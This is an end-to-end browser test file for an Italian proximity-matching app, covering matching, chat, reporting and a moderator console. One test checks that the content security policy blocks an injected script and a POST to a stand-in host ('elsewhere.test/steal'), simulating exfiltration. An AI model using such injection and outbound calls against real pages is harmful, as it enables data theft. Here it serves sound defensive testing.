// The production web export against the real migrations: a throwaway PostgreSQL behind the
// REST bridge, served with the export from one loopback address, and two browser pages as two
// people. The browser has no radio, so the test carries each page's advertisement to the
// other (the export is built with the browser air); everything after that, the lookups, the
// yeses, the match, the chat and the report with its block, goes through the procedures. A
// third page is a moderator, who adds an authenticator app at her first sign-in, approves the
// first person's photo in the console and, after the second reports her, suspends her.
import assert from 'node:assert/strict';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import type { IncomingMessage } from 'node:http';
import { tmpdir } from 'node:os';
import { join, resolve } from 'node:path';
import { after, before, test } from 'node:test';
import type { Browser, Page } from 'playwright-core';

import { contentSecurityPolicy } from '../scripts/web/contentSecurityPolicy';
import { startDatabase, type TestDatabase } from '../supabase/tests/harness';
import { createRestBridge, type RestBridge } from '../supabase/tests/restBridge';
import { secretOfUri, totpCode } from '../supabase/tests/totp';
import {
  answerDialog,
  buildExport,
  byRole,
  byText,
  comeBack,
  finish,
  keepFailures,
  launch,
  onboard,
  openTab,
  pictureLoads,
  serveExport,
  SETTLE_MS,
  until,
  type ExportBuild,
  type Served,
  type Tab,
} from './harness';

const root = resolve(__dirname, '..');
// A fixed address, so that the cached bundle stays right; the browser reaches it through our
// loopback server as its proxy.
const url = 'http://vennly.test';
const KEY = 'sb_publishable_journey';
const MODERATOR = 'moderatrice@vennly.test';
const SERVER_EXPORT: ExportBuild = {
  dir: join(root, 'dist-server'),
  cache: join(root, 'node_modules', '.cache', 'vennly-server-export'),
  env: {
    EXPO_PUBLIC_SUPABASE_URL: url,
    EXPO_PUBLIC_SUPABASE_KEY: KEY,
    EXPO_PUBLIC_BROWSER_AIR: '1',
  },
};

let db: TestDatabase;
let bridge: RestBridge;
let server: Served;
let browser: Browser;

async function body(req: IncomingMessage): Promise<Buffer> {
  const chunks: Buffer[] = [];
  for await (const chunk of req) chunks.push(chunk as Buffer);
  return Buffer.concat(chunks);
}

before(async () => {
  db = await startDatabase();
  // Codes without the minute's wait: a journey links an address and signs in with it at once.
  bridge = await createRestBridge(db, { url, key: KEY, codeIntervalMs: 0 });
  // The API paths go to the bridge, as supabase-js sends them; anything else is the export.
  server = await serveExport(
    buildExport(SERVER_EXPORT),
    async (req, res, path) => {
      if (!path.startsWith('/auth/v1/') && !path.startsWith('/rest/v1/')) return false;
      const headers = new Headers();
      for (const [name, value] of Object.entries(req.headers)) {
        if (typeof value === 'string') headers.set(name, value);
      }
      const sent = await body(req);
      const search = new URL(req.url ?? '/', url).search;
      const answer = await bridge.fetch(`${url}${path}${search}`, {
        method: req.method ?? 'GET',
        headers,
        ...(sent.length > 0 ? { body: sent.toString('utf8') } : {}),
      });
      res.writeHead(answer.status, Object.fromEntries(answer.headers.entries()));
      res.end(Buffer.from(await answer.arrayBuffer()));
      return true;
    },
    // As the host serves the build: the journeys run under the policy.
    { 'content-security-policy': contentSecurityPolicy(url) },
  );
  browser = await launch({
    // As a page on 127.0.0.1 is: random UUIDs and the crypto API need a secure context.
    args: [`--unsafely-treat-insecure-origin-as-secure=${url}`],
    proxy: `http://127.0.0.1:${server.port}`,
  });
});

keepFailures();

after(async () => {
  await browser?.close();
  await server?.close();
  await db?.stop();
  rmSync(SERVER_EXPORT.dir, { recursive: true, force: true });
});

/** A small JPEG drawn by the browser itself, for the photo picker. */
async function jpegFile(page: Page): Promise<string> {
  const base64 = await page.evaluate(() => {
    const canvas = document.createElement('canvas');
    canvas.width = 200;
    canvas.height = 200;
    const g = canvas.getContext('2d');
    if (!g) return '';
    g.fillStyle = '#2E3A22';
    g.fillRect(0, 0, 200, 200);
    g.fillStyle = '#C6F36B';
    g.beginPath();
    g.arc(100, 80, 40, 0, Math.PI * 2);
    g.fill();
    return canvas.toDataURL('image/jpeg', 0.9).split(',')[1] ?? '';
  });
  const dir = mkdtempSync(join(tmpdir(), 'vennly-photo-'));
  const file = join(dir, 'foto.jpg');
  writeFileSync(file, Buffer.from(base64, 'base64'));
  return file;
}

type Air = { broadcast(): string | null; hear(hex: string, rssi?: number): boolean };

const broadcastOf = (page: Page) =>
  page.evaluate(() => (globalThis as unknown as { vennlyAir: Air }).vennlyAir.broadcast());
const hear = (page: Page, payload: string) =>
  page.evaluate(
    (p) => (globalThis as unknown as { vennlyAir: Air }).vennlyAir.hear(p, -55),
    payload,
  );

const rows = async (sql: string, params: unknown[] = []) =>
  (await db.owner.query(sql, params)).rows as Record<string, unknown>[];

async function goLive(tab: Tab) {
  await byRole(tab.page, 'button', 'Fatti trovare').click();
  await until('the page to broadcast', async () => (await broadcastOf(tab.page)) !== null);
}

test('two people cross, match, chat and report through the real procedures; a moderator approves a photo and suspends', async () => {
  const anna = await openTab(browser, 'server-anna');
  const bruno = await openTab(browser, 'server-bruno');
  await anna.page.goto(url);
  await onboard(anna.page, 'Anna R.');
  await bruno.page.goto(url);
  await onboard(bruno.page, 'Bruno T.');
  await until('both profiles on the server', async () => {
    const [n] = await rows(
      `select count(*)::int as n from public.profiles where display_name in ('Anna R.', 'Bruno T.')`,
    );
    return n?.n === 2;
  });

  // Anna's photo, picked in the browser, waits for a moderator.
  await byRole(anna.page, 'tab', 'Profilo').click();
  const photo = await jpegFile(anna.page);
  const chooser = anna.page.waitForEvent('filechooser');
  await byRole(anna.page, 'button', 'Dalla galleria').click();
  await (await chooser).setFiles(photo);
  await byText(anna.page, 'Foto in verifica').waitFor();
  await until('the photo on the server', async () => {
    const [row] = await rows(
      `select photo_status from public.profiles where display_name = 'Anna R.' and photo is not null`,
    );
    return row?.photo_status === 'pending';
  });
  await anna.shot('profile-photo-pending');
  await byRole(anna.page, 'tab', 'Vennly').click();

  await goLive(anna);
  await goLive(bruno);
  await until('both identifier reports', async () => {
    const [n] = await rows(`select count(distinct user_id)::int as n from public.ephemeral_ids`);
    return n?.n === 2;
  });

  // The air between them: each page hears the other's advertisement.
  const fromAnna = await broadcastOf(anna.page);
  const fromBruno = await broadcastOf(bruno.page);
  assert.ok(fromAnna && fromBruno);
  assert.equal(await hear(bruno.page, fromAnna), true);
  assert.equal(await hear(anna.page, fromBruno), true);
  for (const tab of [anna, bruno]) {
    await byText(tab.page, 'Hai un nuovo incrocio').waitFor();
  }
  await bruno.shot('home-crossing');
  const sightings = await rows(`select viewer_id, target_id from public.sightings`);
  assert.equal(sightings.length, 2, 'each lookup went through encounter_info');

  // Her last press on the home was going live: the banner is pressed later than a double tap.
  await anna.page.waitForTimeout(SETTLE_MS);
  await byText(anna.page, 'Hai un nuovo incrocio').click();
  await byRole(anna.page, 'button', 'Voglio restare in contatto').click();
  await byText(
    anna.page,
    "Hai detto sì. Ti avvisiamo appena risponde anche l'altra persona.",
  ).waitFor();
  await anna.shot('waiting');

  await byText(bruno.page, 'Hai un nuovo incrocio').click();
  await byText(bruno.page, 'Hai incrociato qualcuno').waitFor();
  await byRole(bruno.page, 'button', 'Voglio restare in contatto').click();
  // Bruno's yes is the second: the answer is Anna's card.
  await byText(bruno.page, 'Match reciproco').waitFor();
  await byText(bruno.page, 'Anna R.').first().waitFor();
  // Her photo waits for a moderator: the card shows her initials only.
  assert.equal(await byRole(bruno.page, 'img', 'Foto profilo').count(), 0);
  await bruno.shot('contact');
  // Anna learns of it when she comes back to the app, without waiting for the match poll.
  await comeBack(anna.page);
  await byText(anna.page, 'Match reciproco').waitFor();
  await byText(anna.page, 'Bruno T.').first().waitFor();
  await anna.shot('contact');
  const [match] = await rows(`select count(*)::int as n from public.matches`);
  assert.equal(match?.n, 1);

  // A message each way.
  await byRole(anna.page, 'button', /^Scrivi · la chat dura ancora/).click();
  await byRole(anna.page, 'textbox', 'Messaggio').fill('Ciao Bruno, ci vediamo al bar?');
  await byRole(anna.page, 'button', 'Invia').click();
  await byRole(bruno.page, 'button', /^Scrivi · la chat dura ancora/).click();
  await byText(bruno.page, 'Ciao Bruno, ci vediamo al bar?').waitFor();
  await byRole(bruno.page, 'textbox', 'Messaggio').fill('Certo, arrivo!');
  await byRole(bruno.page, 'button', 'Invia').click();
  await byText(anna.page, 'Certo, arrivo!').waitFor();
  await anna.shot('chat');
  await bruno.shot('chat');

  // The moderator signs in with the code mailed to her and approves Anna's photo.
  await db.owner.query(
    `insert into auth.users (email, is_anonymous, raw_app_meta_data)
     values ($1, false, '{"provider": "email", "role": "moderator"}')`,
    [MODERATOR],
  );
  const desk = await openTab(browser, 'server-console');
  await desk.page.setViewportSize({ width: 900, height: 900 });
  await desk.page.goto(`${url}/moderazione`);
  await byRole(desk.page, 'textbox', 'Email').fill(MODERATOR);
  await byRole(desk.page, 'button', 'Inviami il codice').click();
  await byRole(desk.page, 'textbox', 'Codice').waitFor();
  const code = bridge.codeFor(MODERATOR);
  assert.ok(code, 'a code was mailed');
  await byRole(desk.page, 'textbox', 'Codice').fill(code);
  await byRole(desk.page, 'button', 'Accedi').click();
  // Her first sign-in adds an authenticator app: the test is the app, reading the address shown.
  const uri = await byText(desk.page, /^otpauth:\/\/totp\/\S+$/).textContent();
  assert.ok(uri, 'the address for the authenticator app is shown');
  await byRole(desk.page, 'textbox', 'Codice dell’app').fill(totpCode(secretOfUri(uri)));
  await byRole(desk.page, 'button', 'Conferma').click();
  await byText(desk.page, 'Anna R.').waitFor();
  assert.ok(await pictureLoads(byRole(desk.page, 'img', 'Foto da esaminare').first()));
  await desk.shot('photo-queue');
  await byRole(desk.page, 'button', 'Approva').click();
  await byText(desk.page, 'Niente da esaminare.').waitFor();
  await byRole(desk.page, 'button', 'Registro').click();
  await byText(desk.page, 'Foto approvata · Anna R.').waitFor();
  await desk.shot('log');

  // Bruno sees the approved photo on Anna's card once his phone reads the match again.
  await bruno.page.goBack();
  await bruno.page.reload();
  await byText(bruno.page, 'Anna R.').first().waitFor();
  const card = byRole(bruno.page, 'img', 'Foto profilo').first();
  await until(
    'the approved photo on the card',
    async () => (await card.count()) > 0 && (await pictureLoads(card)),
  );
  await bruno.shot('contact-photo');

  // Anna's part ends here: after the report her open chat is refused, as it should be.
  await finish(anna);

  // Bruno reports Anna, which blocks her too.
  await byRole(bruno.page, 'button', 'Blocca o segnala').click();
  await byRole(bruno.page, 'button', 'Molestie o minacce').click();
  await byRole(bruno.page, 'textbox', 'Dettagli (facoltativi)').fill('Messaggi insistenti');
  const thanks = answerDialog(bruno.page, true);
  await byRole(bruno.page, 'button', 'Segnala e blocca').click();
  assert.match(await thanks, /^Grazie per la segnalazione/);
  await byRole(bruno.page, 'heading', 'Incontri').waitFor();
  await until(
    'the block on the server',
    async () => (await rows(`select 1 from public.blocks`)).length === 1,
  );
  await bruno.shot('after-block');

  // The moderator reads the report and suspends Anna with a reason.
  await byRole(desk.page, 'button', 'Segnalazioni').click();
  await byText(desk.page, 'Messaggi insistenti').waitFor();
  await byText(desk.page, 'Persone che l’hanno segnalata: 1').waitFor();
  await byRole(desk.page, 'textbox', 'Motivo della sospensione').fill('Molestie in chat');
  await desk.shot('report-queue');
  const confirmed = answerDialog(desk.page, true);
  await byRole(desk.page, 'button', 'Sospendi').click();
  assert.match(await confirmed, /^Sospendere l’account\?/);
  await byText(desk.page, 'Niente da esaminare.').waitFor();
  const [suspended] = await rows(
    `select suspension_reason from public.profiles where display_name = 'Anna R.' and suspended_at is not null`,
  );
  assert.equal(suspended?.suspension_reason, 'Molestie in chat');
  await byRole(desk.page, 'button', 'Registro').click();
  await byText(desk.page, 'Account sospeso · Anna R.').waitFor();
  await desk.shot('log-suspension');

  await finish(desk);
  await finish(bruno);
});

test('the console page runs only its own scripts and reaches only itself and the backend', async () => {
  const tab = await openTab(browser, 'server-policy');
  const { page } = tab;
  await page.goto(`${url}/moderazione`);
  await byRole(page, 'button', 'Inviami il codice').waitFor();
  // What a name or note smuggled into the page would try: run inline code, call out.
  const tried = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__ran = true;';
    document.body.appendChild(script);
    let called = true;
    try {
      await fetch('http://elsewhere.test/steal', { method: 'POST', body: 'x' });
    } catch {
      called = false;
    }
    return { ran: (window as unknown as { __ran?: boolean }).__ran === true, called };
  });
  assert.deepEqual(tried, { ran: false, called: false });
  // The only errors are the policy's own reports of what it stopped.
  const refusals = tab.errors.splice(0);
  assert.ok(refusals.length > 0, 'the policy reported what it refused');
  assert.deepEqual(
    refusals.filter((e) => !/Content Security Policy|Failed to fetch/.test(e)),
    [],
  );
  await finish(tab);
});

test('one person, two phones: an email linked on the first, signed in on the second, the first ends', async () => {
  const EMAIL = 'carla@vennly.test';
  const first = await openTab(browser, 'server-first-phone');
  await first.page.goto(url);
  await onboard(first.page, 'Carla N.');
  await byRole(first.page, 'tab', 'Profilo').click();
  await byText(first.page, 'Ritrova il tuo account su un altro telefono').waitFor();
  await byRole(first.page, 'textbox', 'Email').fill(EMAIL);
  await byRole(first.page, 'button', 'Mandami il codice').click();
  await byRole(first.page, 'textbox', 'Codice').waitFor();
  const linkCode = bridge.codeFor(EMAIL);
  assert.ok(linkCode, 'a code was mailed');
  await byRole(first.page, 'textbox', 'Codice').fill(linkCode);
  await byRole(first.page, 'button', 'Conferma').click();
  await byText(first.page, `Email collegata: ${EMAIL}`).waitFor();
  const [user] = await rows(
    `select u.id, u.is_anonymous from auth.users u join public.profiles p on p.id = u.id
      where p.display_name = 'Carla N.' and u.email = $1`,
    [EMAIL],
  );
  assert.equal(user?.is_anonymous, false, 'the same user, now with the email');
  await first.shot('email-linked');

  const second = await openTab(browser, 'server-second-phone');
  await second.page.goto(url);
  await byRole(second.page, 'button', 'Hai già un account? Accedi con l’email').click();
  await byRole(second.page, 'textbox', 'Email').fill(EMAIL);
  await byRole(second.page, 'button', 'Mandami il codice').click();
  await byRole(second.page, 'textbox', 'Codice').waitFor();
  const signInCode = bridge.codeFor(EMAIL);
  assert.ok(signInCode, 'a sign-in code was mailed');
  await byRole(second.page, 'textbox', 'Codice').fill(signInCode);
  const welcome = answerDialog(second.page, true);
  await byRole(second.page, 'button', 'Accedi').click();
  assert.match(await welcome, /Gli incroci che erano solo sull’altro telefono non tornano/);
  await byText(second.page, 'Cosa cerchi').waitFor();
  await byRole(second.page, 'tab', 'Profilo').click();
  await until(
    'the name brought back',
    async () =>
      (await byRole(second.page, 'textbox', 'Nome')
        .inputValue()
        .catch(() => '')) === 'Carla N.',
  );
  await second.shot('signed-in');
  const [live] = await rows(`select user_id from private.live_phones where user_id = $1`, [
    user?.id,
  ]);
  assert.ok(live, 'the second phone holds the account');

  // The first phone, at its next contact with the server, keeps nothing and says why. That
  // contact may be its own upload still due from the link, landing after the move: the notice
  // lives only while the app runs, so the return to the foreground (which syncs) comes first
  // and the restart after it, to show that the end holds.
  await comeBack(first.page);
  await byText(first.page, 'Il tuo account è ora su un altro telefono').waitFor();
  await first.page.reload();
  await byRole(first.page, 'textbox', 'Il tuo nome').waitFor();
  assert.equal(await byRole(first.page, 'textbox', 'Il tuo nome').inputValue(), '');
  await first.shot('moved');
  // Its refused requests are the only complaints the page may have logged.
  const refusals = first.errors.filter((e) => /status of (401|403)/.test(e));
  first.errors.splice(0, first.errors.length, ...first.errors.filter((e) => !refusals.includes(e)));
  await finish(first);
  await finish(second);
});
